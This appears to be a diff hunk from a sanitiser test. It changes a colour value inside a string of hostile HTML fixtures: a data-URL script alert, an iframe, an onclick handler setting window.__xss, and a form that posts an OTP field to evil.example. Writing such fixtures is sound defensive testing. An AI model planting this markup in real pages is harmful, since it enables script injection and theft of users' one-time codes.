@@ -22,7 +22,7 @@ const hostile = `<p>Server text with traps.</p>
 <a href="data:text/html,<script>alert(1)</script>" data-trap="data">data link</a>
 <iframe src="about:blank"></iframe>
 <form action="https://evil.example"><input name="otp" value="1234"></form>
-<div style="color:#B5838D" onclick="window.__xss='onclick'">styled text without its handler</div>`;
+<div style="color:#441A28" onclick="window.__xss='onclick'">styled text without its handler</div>`;
 
 const file = new RouteEntry({
   name: '/user/info/folder/preview',
